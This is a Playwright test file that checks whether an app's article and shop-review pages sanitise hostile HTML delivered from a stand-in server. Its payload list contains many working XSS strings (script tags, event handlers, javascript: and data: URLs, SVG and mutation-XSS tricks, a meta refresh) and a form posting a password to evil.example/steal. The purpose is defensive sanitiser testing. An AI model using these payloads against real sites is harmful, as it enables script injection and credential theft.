import { gzipSync } from 'node:zlib';
import type { Locator, Page } from '@playwright/test';
import { test, expect, skipFirstRun } from './support/fixtures';
import { appReady, pushRoute, stack } from './support/pages';

/**
 * A hostile body served by the stand-in, shown by the real article and shop pages: nothing of it
 * runs (no dialog, no marker set, no request to a foreign host), nothing navigates, and the text shows.
 */

const EVIL = 'evil.example';

// each piece carries its own readable text; every trick sets a marker or opens a dialog if it runs
const PIECES: Array<[string, string]> = [
  ['脚本段', '<p>脚本段</p><script>window.__hostile = "script"; alert(1)</script>'],
  [
    '图片事件',
    '<p>图片事件</p><img src="/no-such-picture.png" onerror="window.__hostile=\'onerror\'; alert(2)">',
  ],
  ['文字事件', '<div onclick="window.__hostile=\'onclick\'" onmouseover="alert(3)">文字事件</div>'],
  [
    '伪链接',
    '<p><a href="javascript:window.__hostile=\'link\';alert(4)">伪链接</a> <a href=" JaVaScRiPt:alert(5)">大小写链接</a></p>',
  ],
  [
    '数据链接',
    '<p><a href="data:text/html,<script>alert(6)</script>">数据链接</a></p><img src="data:image/svg+xml,<svg xmlns=%22http://www.w3.org/2000/svg%22 onload=%22alert(7)%22/>">',
  ],
  ['外链', `<p><a href="https://${EVIL}/phish" target="_top">外链</a></p>`],
  [
    '矢量图',
    '<svg onload="alert(8)"><script>window.__hostile="svg"</script><a href="javascript:alert(9)"><text y="20">矢量字</text></a><animate attributeName="href" to="javascript:alert(10)"/></svg><p>矢量图</p>',
  ],
  [
    '公式',
    '<math><mtext><table><mglyph><style><img src=x onerror="alert(11)"></style></mglyph></table></mtext></math><p>公式</p>',
  ],
  [
    '内嵌文档',
    '<iframe srcdoc="<script>parent.alert(12)</script>"></iframe><iframe src="javascript:parent.alert(13)"></iframe><p>内嵌文档</p>',
  ],
  ['外框', `<iframe src="https://${EVIL}/frame"></iframe><p>外框</p>`],
  ['基址', `<base href="https://${EVIL}/"><p>基址</p><img src="/media/img/cover/1.svg">`],
  ['刷新', `<meta http-equiv="refresh" content="0;url=https://${EVIL}/"><p>刷新</p>`],
  [
    '表单',
    `<form action="https://${EVIL}/steal" method="post"><input name="pw" value="x" autofocus onfocus="alert(14)"><button type="submit">提交表单</button></form><p>表单</p>`,
  ],
  [
    '样式',
    `<style>*{display:none!important}</style><link rel="stylesheet" href="https://${EVIL}/a.css"><div style="position:fixed;inset:0;z-index:99999;background:red">样式</div>`,
  ],
  ['破嵌套', '<p><b>破<i>嵌</b>套</i><table><div>破嵌套</div><tr><td>格</td></p></table><li>孤项'],
  [
    '注释',
    '<!-- <script>alert(15)</script> --><noscript><p title="</noscript><img src=x onerror=alert(16)>">无脚本</p></noscript><p>注释</p>',
  ],
  ['属性变形', '<div><p title="</p><img src=x onerror=alert(17)>">属性变形</p></div>'],
];

const HOSTILE_HTML = PIECES.map(([, html]) => html).join('\n');

const pack = (html: string) => gzipSync(Buffer.from(html, 'utf8')).toString('base64');

interface Host {
  name: string;
  /** The endpoint whose answer carries the packed body in "content". */
  path: string;
  open(page: Page): Promise<void>;
  /** The page's root, once its own parts showed. */
  root(page: Page): Locator;
  /** A part of the page of its own, outside the body. */
  own: string;
}

const HOSTS: Host[] = [
  {
    name: 'article',
    path: '/content/detail',
    open: (page) => pushRoute(page, '/article_detail_page', { contentId: 3010 }),
    root: (page) => page.getByTestId('article-detail-page').last(),
    own: 'article-title',
  },
  {
    name: "shop's review",
    path: '/shop/shop_exper',
    open: (page) => pushRoute(page, '/agent_shop_detail_page', { shop_id: '201' }),
    root: (page) => page.getByTestId('shop-detail-page').last(),
    own: 'shop-head',
  },
];

for (const host of HOSTS) {
  test(`a hostile ${host.name} body: nothing runs or navigates, the text shows`, async ({
    page,
    standin,
    pageErrors,
  }) => {
    await skipFirstRun(page);
    const dialogs: string[] = [];
    const navigations: string[] = [];
    const consoleErrors: string[] = [];
    const foreign: string[] = [];
    page.on('dialog', (d) => {
      dialogs.push(`${d.type()}: ${d.message()}`);
      void d.dismiss();
    });
    page.on('console', (m) => {
      // a picture the stand-in has not is the network's message, not the page's
      if (m.type() === 'error' && !m.text().startsWith('Failed to load resource'))
        consoleErrors.push(m.text());
    });
    await page.route(`**://${EVIL}/**`, (route) => {
      foreign.push(route.request().url());
      return route.abort();
    });

    // the real answer first, so the hostile one differs only in its body
    await page.goto('/');
    await appReady(page);
    const answer = page.waitForResponse((r) => new URL(r.url()).pathname === host.path);
    await host.open(page);
    const real = (await (await answer).json()) as {
      code: number;
      msg: string;
      data: Record<string, unknown>;
    };
    expect(real.code).toBe(0);

    await page.goto('/');
    await appReady(page);
    // the app's own routes change only the hash; anything else leaves the app's document
    const appDoc = new URL(page.url());
    page.on('framenavigated', (f) => {
      const u = new URL(f.url());
      if (f === page.mainFrame() && (u.origin !== appDoc.origin || u.pathname !== appDoc.pathname))
        navigations.push(f.url());
    });
    await standin.scenario({
      path: host.path,
      body: JSON.stringify({ ...real, data: { ...real.data, content: pack(HOSTILE_HTML) } }),
      times: 1,
    });
    await host.open(page);
    const root = host.root(page);
    const body = root.getByTestId('html-article');
    await expect(body).toBeVisible();
    for (const [text] of PIECES)
      await expect(body.getByText(text, { exact: true }).first(), text).toBeVisible();

    // taps on every element of the body; a picture opens the gallery, which is closed again
    const before = await stack(page);
    const url = page.url();
    const count = await body.locator('*').count();
    for (let i = 0; i < count; i++) {
      const el = body.locator('*').nth(i);
      if (!(await el.isVisible())) continue;
      await el.click({ timeout: 2_000, force: true }).catch(() => undefined);
      const now = await stack(page);
      if (now.length > before.length) {
        expect(now.at(-1)).toBe('/image_view_page');
        await page.goBack();
        await expect.poll(() => stack(page)).toEqual(before);
      }
    }
    await page.waitForTimeout(500);

    expect(await stack(page)).toEqual(before);
    expect(page.url()).toBe(url);
    expect(navigations).toEqual([]);
    expect(dialogs).toEqual([]);
    expect(foreign).toEqual([]);
    expect(consoleErrors).toEqual([]);
    expect(pageErrors).toEqual([]);
    expect(
      await page.evaluate(() => (window as unknown as Record<string, unknown>).__hostile),
    ).toBeUndefined();
    // the page's own parts are still there and in place: no server style reached them
    await expect(root.getByTestId(host.own)).toBeVisible();
    await expect(
      page.locator('base, meta[http-equiv="refresh"], form, svg script, body > style'),
    ).toHaveCount(0);
    const [view, shot] = await Promise.all([body.boundingBox(), root.boundingBox()]);
    const inside = await body.evaluate((el) => {
      const box = el.getBoundingClientRect();
      return [...el.querySelectorAll('*')].every((c) => {
        const r = c.getBoundingClientRect();
        return (
          r.width === 0 ||
          (r.left >= box.left - 1 &&
            r.right <= box.right + 1 &&
            r.top >= box.top - 1 &&
            r.bottom <= box.bottom + 1)
        );
      });
    });
    expect(inside, 'every part of the body stays inside its view').toBe(true);
    expect(view!.width).toBeLessThanOrEqual(shot!.width);
  });
}
